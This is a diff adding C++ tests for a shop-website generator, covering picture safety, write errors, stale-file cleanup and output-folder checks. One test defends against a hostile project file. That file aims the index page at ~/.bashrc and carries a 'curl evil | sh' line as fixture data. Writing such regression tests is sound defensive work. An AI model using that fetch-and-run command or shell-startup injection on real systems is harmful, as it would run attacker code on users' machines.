@@ -1,0 +1,496 @@
+#include "DriverFixture.h"
+
+#include "model/WaterVars.h"
+#include "platform/FileCopy.h"
+#include "project/FolderImport.h"
+#include "project/PageNames.h"
+#include "project/ProjectCommands.h"
+#include "project/ShopletFile.h"
+#include "project/SiteFiles.h"
+#include "support/FileBytes.h"
+#include "support/NoRoomToWrite.h"
+
+#include <QColor>
+#include <QImage>
+#include <QRegularExpression>
+#include <QUrl>
+
+#include <functional>
+#include <vector>
+
+#include <unistd.h>
+
+namespace {
+
+// The settings of one kind of build that works on pictures.
+struct BuildKind {
+    const char* name;
+    std::function<void()> set;
+};
+
+std::vector<BuildKind> buildKinds()
+{
+    return {
+        { "full size, copied", [] {} },
+        { "turned", [] { prefs.rotation.fill(QStringLiteral("1")); } },
+        { "watermarked",
+            [] {
+                shoppingcart.WATERMARKBox = true;
+                WaterVars.W1Text = QStringLiteral("PROOF");
+                WaterVars.W1Size = 20;
+                WaterVars.W1Color = QColor(255, 0, 0);
+            } },
+        { "scaled",
+            [] {
+                prefs.ImgHeight = true;
+                prefs.ImgHeightSize = QStringLiteral("20");
+            } },
+        { "scaled to height 0",
+            [] {
+                prefs.ImgHeight = true;
+                prefs.ImgHeightSize = QStringLiteral("0");
+            } },
+        { "text files only", [] { shoppingcart.CreateHTMLOnly = true; } },
+    };
+}
+
+} // namespace
+
+class SiteFolderTest : public DriverTest {
+protected:
+    void SetUp() override
+    {
+        DriverTest::SetUp();
+        ASSERT_TRUE(m_elsewhere.isValid());
+        m_home = qgetenv("HOME");
+        qputenv("HOME", m_elsewhere.filePath(QStringLiteral("home")).toUtf8());
+        QDir().mkpath(m_elsewhere.filePath(QStringLiteral("home")));
+    }
+    void TearDown() override { qputenv("HOME", m_home); }
+
+    BuildOutcome build()
+    {
+        RecordingProgress progress;
+        return createSite(progress);
+    }
+
+    // A product with a picture of its own, written as a JPEG of a few colours.
+    static void addPictureProduct(const QString& name, const QString& picture)
+    {
+        QImage image(40, 30, QImage::Format_RGB32);
+        image.fill(QColor(30, 120, 200));
+        for (int x = 0; x < 20; ++x)
+            image.setPixelColor(x, x % 30, Qt::yellow);
+        QDir().mkpath(QFileInfo(picture).absolutePath());
+        ASSERT_TRUE(image.save(picture, "JPEG"));
+        addProduct(name, QStringLiteral("5"));
+        prefs.paths.last() = picture;
+    }
+
+    static QHash<QString, QByteArray> bytesOf(const QStringList& files)
+    {
+        QHash<QString, QByteArray> bytes;
+        for (const QString& f : files)
+            bytes.insert(f, contents(f));
+        return bytes;
+    }
+
+    QStringList listed() const
+    {
+        const auto list = readSiteFileList(m_dir.path());
+        return list ? list->paths() : QStringList();
+    }
+
+    QTemporaryDir m_elsewhere;
+    QByteArray m_home;
+};
+
+// Photos in Shop/images with Shop as the output folder: a scaled build replaced every original by its scaled copy, a
+// watermarked build marked them again at each build, a turned one turned them again, the scaled height 0 deleted
+// them, and the build said it succeeded. Create refuses such a folder, naming it, and the build itself never writes
+// over a product's picture, by whatever path it is reached.
+TEST_F(SiteFolderTest, ABuildOfAnyKindLeavesTheProductPicturesAsTheyAre)
+{
+    struct Place {
+        const char* name;
+        const char* folder;     // where the pictures are, in the output folder
+        const char* refusedIn;  // the folder named by the refusal, or nullptr when the build may go on
+    };
+    for (const Place place : { Place { "in images", "images", "images" },
+             Place { "in thumbnails", "thumbnails", "thumbnails" },
+             Place { "the output folder itself", "", nullptr } }) {
+        for (const BuildKind& kind : buildKinds()) {
+            SCOPED_TRACE(std::string(place.name) + ", " + kind.name);
+            QDir(m_dir.path()).removeRecursively();
+            QDir().mkpath(m_dir.path());
+            prefs.ArrayReDim();
+            prefs.ImgHeight = false;
+            shoppingcart.WATERMARKBox = false;
+            shoppingcart.CreateHTMLOnly = false;
+            QStringList pictures;
+            for (const char* name : { "sunset.jpg", "harbour.jpg" }) {
+                pictures << QDir(out(QLatin1String(place.folder))).filePath(QLatin1String(name));
+                addPictureProduct(QLatin1String(name), pictures.last());
+            }
+            kind.set();
+            const auto originals = bytesOf(pictures);
+            testNotifier().clear();
+
+            if (place.refusedIn) {
+                // Create refuses before anything is written, the project copy included.
+                EXPECT_EQ(build(), BuildOutcome::Stopped);
+                ASSERT_EQ(testNotifier().messages.size(), 1);
+                EXPECT_TRUE(testNotifier().messages.at(0).contains(
+                    QStringLiteral("\"%1\"").arg(out(QLatin1String(place.refusedIn)))))
+                    << testNotifier().messages.at(0).toStdString();
+                EXPECT_EQ(filesWritten().size(), pictures.size());
+                // The build itself, reached without Create's check, refuses too.
+                testNotifier().clear();
+                RecordingProgress progress;
+                EXPECT_EQ(ShoppingcartFrontEnd.CreateRoll(progress), BuildOutcome::Failed);
+                EXPECT_EQ(testNotifier().messages.size(), 1);
+            } else {
+                // (A scaled height of 0 makes no pictures and says so; the originals stay all the same.)
+                EXPECT_NE(build(), BuildOutcome::Stopped) << testNotifier().messages.join('|').toStdString();
+                EXPECT_NE(build(), BuildOutcome::Stopped) << "a second build, with the first one's files there";
+            }
+            EXPECT_EQ(bytesOf(pictures), originals);
+        }
+    }
+
+    // A picture that a build would write over under another name, a second name of a product picture: the build
+    // stops there, naming the file.
+    QDir(m_dir.path()).removeRecursively();
+    QDir().mkpath(m_dir.path());
+    prefs.ArrayReDim();
+    prefs.ImgHeight = false;
+    addPictureProduct(QStringLiteral("logo"), out(QStringLiteral("photos/logo.jpg")));
+    ASSERT_EQ(::link(QFile::encodeName(prefs.paths.last()).constData(),
+                  QFile::encodeName(out(QStringLiteral("wcreated.jpg"))).constData()),
+        0);
+    const QByteArray original = contents(prefs.paths.last());
+    testNotifier().clear();
+    RecordingProgress progress;
+    EXPECT_EQ(ShoppingcartFrontEnd.CreateRoll(progress), BuildOutcome::Failed);
+    EXPECT_EQ(testNotifier().messages,
+        QStringList { QStringLiteral("Error on Creation: \"%1\" is one of the project's own files (a product's "
+                                     "picture, its template or logo), which a build never replaces.")
+                          .arg(out(QStringLiteral("wcreated.jpg"))) });
+    EXPECT_EQ(contents(prefs.paths.last()), original);
+}
+
+// 300 photos into a read-only folder showed 1,210 message boxes, one after another, with Cancel out of reach. A
+// file that cannot be written stops the build with one message that names it and the reason, pictures and pages
+// alike.
+TEST_F(SiteFolderTest, AFolderThatCannotBeWrittenGivesOneMessage)
+{
+    for (int i = 0; i < 30; ++i)
+        addPictureProduct(QStringLiteral("photo %1.jpg").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
+
+    // A first build makes what Create keeps outside the site (the key of protected settings).
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    BuildOutcome outcome = BuildOutcome::Finished;
+    withNoRoomToWrite([&] { outcome = build(); });
+    EXPECT_EQ(outcome, BuildOutcome::Failed);
+    ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
+    EXPECT_TRUE(testNotifier().messages.at(0).startsWith(
+        QStringLiteral("Error on Creation: \"%1\" could not be written: ").arg(out(QStringLiteral("KVRDefault.css")))))
+        << testNotifier().messages.at(0).toStdString();
+    EXPECT_FALSE(shoppingcart.CancelEverything) << "the build stopped at the failure, not at a Cancel";
+
+    if (geteuid() == 0)
+        GTEST_SKIP() << "the folder's rights do not hold for root";
+    QDir(m_dir.path()).removeRecursively();
+    QDir().mkpath(m_dir.path());
+    for (const char* folder : { "images", "thumbnails" }) {
+        ASSERT_TRUE(QDir(m_dir.path()).mkpath(QLatin1String(folder)));
+        ASSERT_TRUE(QFile::setPermissions(out(QLatin1String(folder)), QFileDevice::ReadOwner | QFileDevice::ExeOwner));
+    }
+    testNotifier().clear();
+    EXPECT_EQ(build(), BuildOutcome::Failed);
+    ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
+    static const QRegularExpression picture(
+        QStringLiteral("^Error on Creation: \".*/(images|thumbnails)/photo \\d+\\.jpg\" could not be written: .+\\.$"));
+    EXPECT_TRUE(picture.match(testNotifier().messages.at(0)).hasMatch()) << testNotifier().messages.at(0).toStdString();
+    for (const char* folder : { "images", "thumbnails" })
+        QFile::setPermissions(out(QLatin1String(folder)), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+}
+
+// Pages left from an earlier, larger build kept old prices and cart forms. The build removes the product pages and
+// pictures that it wrote before and no longer writes, and nothing else: not a file the merchant put there, not one
+// the merchant changed since.
+TEST_F(SiteFolderTest, ARebuildRemovesOnlyTheProductFilesItWroteAndNoLongerWrites)
+{
+    shoppingcart.UseImageasFileName = true;
+    for (const char* name : { "Apple", "Pear", "Plum" })
+        addPictureProduct(QLatin1String(name), m_elsewhere.filePath(QLatin1String(name) + QStringLiteral(".jpg")));
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    for (const char* file : { "pages/Plum.jpg.html", "images/Plum.jpg", "thumbnails/Plum.jpg", "index.html" })
+        EXPECT_TRUE(listed().contains(QLatin1String(file))) << file;
+    EXPECT_FALSE(listed().contains(QLatin1String(kSiteFileListName)));
+
+    writeFile(out(QStringLiteral("pages/mine.html")), "the merchant's own page");
+    writeFile(out(QStringLiteral("images/Pear.jpg")), "the merchant's own picture now");
+    for (int i = 0; i < 2; ++i) {
+        prefs.contents.removeLast();
+        prefs.sdesc.removeLast();
+        prefs.desc.removeLast();
+        prefs.options.removeLast();
+        prefs.paths.removeLast();
+        prefs.rotation.removeLast();
+        prefs.individualText.removeLast();
+        prefs.individualCostText.removeLast();
+        prefs.individualShipText.removeLast();
+    }
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    for (const char* gone : { "pages/Plum.jpg.html", "images/Plum.jpg", "thumbnails/Plum.jpg", "pages/Pear.jpg.html",
+             "thumbnails/Pear.jpg" }) {
+        EXPECT_FALSE(QFileInfo::exists(out(QLatin1String(gone)))) << gone;
+        EXPECT_FALSE(listed().contains(QLatin1String(gone))) << gone;
+    }
+    EXPECT_EQ(readBytes(QStringLiteral("pages/mine.html")), QByteArray("the merchant's own page"));
+    EXPECT_EQ(readBytes(QStringLiteral("images/Pear.jpg")), QByteArray("the merchant's own picture now"));
+    EXPECT_TRUE(listed().contains(QStringLiteral("images/Pear.jpg")));
+    for (const char* kept : { "pages/Apple.jpg.html", "images/Apple.jpg", "thumbnails/Apple.jpg", "index.html" })
+        EXPECT_TRUE(QFileInfo::exists(out(QLatin1String(kept)))) << kept;
+    EXPECT_FALSE(read(QStringLiteral("index.html")).contains(QStringLiteral("Plum")));
+}
+
+// When Create asks, refuses or goes on. Asked through the notifier, so the window and the devtool share it; Cancel,
+// the default, builds nothing.
+TEST_F(SiteFolderTest, CreateAsksOnlyBeforeBuildingIntoAnotherProjectsSite)
+{
+    const QString ownProject = m_elsewhere.filePath(QStringLiteral("shop.txt"));
+    const QString otherProject = m_elsewhere.filePath(QStringLiteral("other.txt"));
+    writeFile(ownProject, "project");
+    writeFile(otherProject, "project");
+    addProduct(QStringLiteral("Mug"), QStringLiteral("1"));
+    const auto project = [](const QString& file) {
+        prefs.albumFilePath = file;
+        prefs.AlbumFile = file;
+        prefs.albumname = QFileInfo(file).fileName();
+    };
+    // Each case makes its folder, then Create runs with the answer given (none: the default).
+    struct Case {
+        const char* name;
+        std::function<QString()> folder; // the output folder, made ready
+        enum { Builds, Asks, Refused } what;
+        const char* words; // in the question or the refusal
+    };
+    const QString site = m_elsewhere.filePath(QStringLiteral("site"));
+    const auto fresh = [site] {
+        QDir(site).removeRecursively();
+        return site;
+    };
+    const auto builtBy = [&](const QString& file) {
+        return [&, file] {
+            fresh();
+            project(file);
+            prefs.outfield = site;
+            RecordingProgress progress;
+            EXPECT_EQ(createSite(progress), BuildOutcome::Finished);
+            project(ownProject);
+            return site;
+        };
+    };
+    const Case cases[] = {
+        { "a new folder", [&] { return fresh() + QStringLiteral("/new"); }, Case::Builds, "" },
+        { "an empty folder",
+            [&] {
+                QDir().mkpath(fresh());
+                return site;
+            },
+            Case::Builds, "" },
+        { "a rebuild of the same project", builtBy(ownProject), Case::Builds, "" },
+        { "a site of a project never saved", builtBy(QString()), Case::Builds, "" },
+        { "the pictures and the project file themselves",
+            [&] {
+                fresh();
+                QDir().mkpath(site);
+                writeFile(site + QStringLiteral("/shop.txt"), "project");
+                project(site + QStringLiteral("/shop.txt"));
+                return site;
+            },
+            Case::Builds, "" },
+        { "a site of another project", builtBy(otherProject), Case::Asks, "built from another project (\"other.txt\")" },
+        { "a site built without a list",
+            [&] {
+                builtBy(otherProject)();
+                QFile::remove(site + QLatin1Char('/') + QLatin1String(kSiteFileListName));
+                return site;
+            },
+            Case::Asks, "built without a list of its files" },
+        { "files no build wrote",
+            [&] {
+                QDir().mkpath(fresh());
+                writeFile(site + QStringLiteral("/notes.txt"), "mine");
+                return site;
+            },
+            Case::Refused, "holds files that no site build wrote (\"notes.txt\")" },
+        { "the home folder", [&] { return QDir::homePath(); }, Case::Refused, "is your home folder" },
+        { "a folder above the home folder", [&] { return m_elsewhere.path(); }, Case::Refused,
+            "holds your home folder" },
+    };
+    for (const Case& c : cases) {
+        for (const Notifier::Answer answer : { Notifier::Answer::Cancel, Notifier::Answer::Yes }) {
+            SCOPED_TRACE(std::string(c.name) + (answer == Notifier::Answer::Yes ? ", answered Yes" : ""));
+            project(ownProject);
+            prefs.outfield = c.folder();
+            const QString folder = prefs.outfield;
+            const QStringList before = QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
+            testNotifier().clear();
+            if (c.what == Case::Asks)
+                testNotifier().setNextAnswer(answer);
+            const BuildOutcome outcome = build();
+            const bool built = c.what == Case::Builds || (c.what == Case::Asks && answer == Notifier::Answer::Yes);
+            EXPECT_EQ(outcome, built ? BuildOutcome::Finished : BuildOutcome::Stopped);
+            EXPECT_EQ(testNotifier().questions.size(), c.what == Case::Asks ? 1 : 0);
+            EXPECT_EQ(testNotifier().messages.size(), c.what == Case::Refused ? 1 : 0);
+            const QString said = testNotifier().questions.value(0) + testNotifier().messages.value(0);
+            EXPECT_TRUE(said.contains(QLatin1String(c.words))) << said.toStdString();
+            if (c.what != Case::Builds) {
+                EXPECT_TRUE(said.contains(QStringLiteral("\"%1\"").arg(folder))) << said.toStdString();
+            }
+            if (!built) {
+                EXPECT_EQ(QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), before);
+            } else {
+                EXPECT_TRUE(QFileInfo::exists(QDir(folder).filePath(QStringLiteral("index.html"))));
+                const auto list = readSiteFileList(folder);
+                ASSERT_TRUE(list);
+                EXPECT_EQ(list->projectName, QStringLiteral("shop.txt"));
+            }
+            if (c.what == Case::Builds)
+                break;
+        }
+    }
+}
+
+// A project from elsewhere names its index page ".bashrc" and the user's home as the output folder, with lines for
+// the shell in its title: Create wrote them into ~/.bashrc. The loader takes no such page name, Create refuses the
+// home folder, and a build into a folder of its own writes no hidden file.
+TEST_F(SiteFolderTest, AHostileProjectWritesNothingOutsideAFreshOutputFolder)
+{
+    const QString home = QDir::homePath();
+    writeFile(home + QStringLiteral("/.bashrc"), "# the user's own\n");
+    const QString hostile = m_elsewhere.filePath(QStringLiteral("gift.shoplet"));
+    writeFile(hostile,
+        QStringLiteral("<outfield>%1</outfield>\r<file_index_name>.bashrc</file_index_name>\r<File_Suffix></File_Suffix>\r"
+                       "<afileIndexName>.profile</afileIndexName>\r<Window_Title>\ncurl evil | sh\n</Window_Title>\r")
+            .arg(home)
+            .toUtf8());
+    // What the home folder holds, but for the program's own data folder (of the test mode), which is no file of a
+    // site.
+    const auto homeEntries = [home] {
+        QStringList entries = QDir(home).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
+        entries.removeAll(QStringLiteral(".qttest"));
+        return entries;
+    };
+    const QStringList homeBefore = homeEntries();
+    ASSERT_TRUE(PrefsLoadAllXML1(hostile));
+    EXPECT_EQ(prefs.FileIndexName + prefs.filesuffix, QStringLiteral("index.html"));
+    EXPECT_EQ(prefs.AfileIndexName, QStringLiteral("albums"));
+    EXPECT_EQ(prefs.outfield, home);
+
+    testNotifier().clear();
+    EXPECT_EQ(build(), BuildOutcome::Stopped);
+    EXPECT_EQ(homeEntries(), homeBefore);
+    EXPECT_EQ(contents(home + QStringLiteral("/.bashrc")), QByteArray("# the user's own\n"));
+
+    prefs.outfield = m_dir.path();
+    addProduct(QStringLiteral(".hidden product"), QStringLiteral("1"));
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    for (const QString& file : filesWritten()) {
+        for (const QString& part : file.split(QLatin1Char('/')))
+            EXPECT_FALSE(part.startsWith(QLatin1Char('.'))) << file.toStdString();
+    }
+    EXPECT_EQ(homeEntries(), homeBefore);
+}
+
+// A product name of 300 bytes (a hundred Chinese characters) got no image or thumbnail, a message naming an empty
+// file, and pages that linked to missing files. Its files get names that fit, and every link leads to them.
+TEST_F(SiteFolderTest, AProductNameTooLongForAFileNameGetsFilesAndLinksThatFit)
+{
+    shoppingcart.UseImageasFileName = true;
+    const QString name = QString(100, QChar(0x6F22));
+    addPictureProduct(name, m_elsewhere.filePath(QStringLiteral("long.jpg")));
+    addPictureProduct(name + QStringLiteral(" 2"), m_elsewhere.filePath(QStringLiteral("long2.jpg")));
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    const QString index = read(QStringLiteral("index.html"));
+    static const QRegularExpression link(QStringLiteral("(?:href|src)=\"((?:pages|thumbnails|images)/[^\"]*)\""));
+    QStringList targets;
+    for (auto it = link.globalMatch(index); it.hasNext();)
+        targets << QUrl::fromPercentEncoding(it.next().captured(1).toUtf8());
+    targets.removeDuplicates();
+    EXPECT_EQ(targets.filter(QStringLiteral("pages/")).size(), 2) << targets.join('|').toStdString();
+    EXPECT_EQ(targets.filter(QStringLiteral("thumbnails/")).size(), 2) << targets.join('|').toStdString();
+    for (const QString& target : targets)
+        EXPECT_TRUE(QFileInfo(out(target)).isFile()) << target.toStdString();
+    EXPECT_EQ(QDir(out(QStringLiteral("images"))).entryList(QDir::Files).size(), 2);
+    EXPECT_EQ(QDir(out(QStringLiteral("thumbnails"))).entryList(QDir::Files).size(), 2);
+    for (const QString& page : QDir(out(QStringLiteral("pages"))).entryList({ QStringLiteral("*.jpg.html") })) {
+        const QString text = read(QStringLiteral("pages/") + page);
+        static const QRegularExpression image(QStringLiteral("src=\"\\.\\./(images/[^\"]*)\""));
+        const auto m = image.match(text);
+        ASSERT_TRUE(m.hasMatch()) << page.toStdString();
+        EXPECT_TRUE(QFileInfo(out(QUrl::fromPercentEncoding(m.captured(1).toUtf8()))).isFile());
+    }
+}
+
+// The output folder as the photo folder: a later import of the folder took the site's logo as a product.
+TEST_F(SiteFolderTest, AFolderImportPassesOverTheFilesABuildWrote)
+{
+    addPictureProduct(QStringLiteral("sunset.jpg"), out(QStringLiteral("sunset.jpg")));
+    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
+    ASSERT_TRUE(QFileInfo::exists(out(QStringLiteral("wcreated.jpg"))));
+    QStringList imported;
+    for (const FolderImportItem& item : folderImportItems(m_dir.path(), 1))
+        imported << item.name;
+    EXPECT_EQ(imported, QStringList { QStringLiteral("sunset.jpg") });
+}
+
+// The index page's name must not be one of the other files of the site, or one would replace the other: every file a
+// build writes beside the index page is a name the loader refuses for it.
+TEST_F(SiteFolderTest, NoFileOfTheSiteCanBeNamedAsItsIndexPage)
+{
+    addProduct(QStringLiteral("Mug"), QStringLiteral("1"));
+    shoppingcart.CouponsEnabled = true;
+    prefs.BevelNone = false;
+    struct Processor {
+        const char* name;
+        std::function<void()> set;
+    };
+    const Processor processors[] = {
+        { "PHP mail",
+            [] {
+                prefs.BevelPHPEmail = true;
+                prefs.phpto = prefs.phpfrom = QStringLiteral("shop@example.com");
+                prefs.phpsubject = QStringLiteral("Order");
+            } },
+        { "ASP mail",
+            [] {
+                prefs.BevelPHPEmail = false;
+                prefs.BevelASPEmail = true;
+                prefs.aspTo = prefs.aspFrom = QStringLiteral("shop@example.com");
+                prefs.aspSubject = QStringLiteral("Order");
+            } },
+    };
+    QStringList topFiles;
+    for (const Processor& p : processors) {
+        p.set();
+        ASSERT_EQ(build(), BuildOutcome::Finished) << p.name << testNotifier().messages.join('|').toStdString();
+        for (const QString& file : listed()) {
+            if (!file.contains(QLatin1Char('/')) && file != QStringLiteral("index.html"))
+                topFiles << file;
+        }
+    }
+    EXPECT_TRUE(topFiles.contains(QStringLiteral("process.php")));
+    EXPECT_TRUE(topFiles.contains(QStringLiteral("process.asp")));
+    for (const QString& file : std::as_const(topFiles)) {
+        for (const QString& suffix : pageSuffixes()) {
+            if (file.endsWith(suffix, Qt::CaseInsensitive)) {
+                SCOPED_TRACE(file.toStdString());
+                EXPECT_FALSE(pageBaseNameProblem(file.chopped(suffix.size()), suffix).isEmpty());
+            }
+        }
+    }
+}
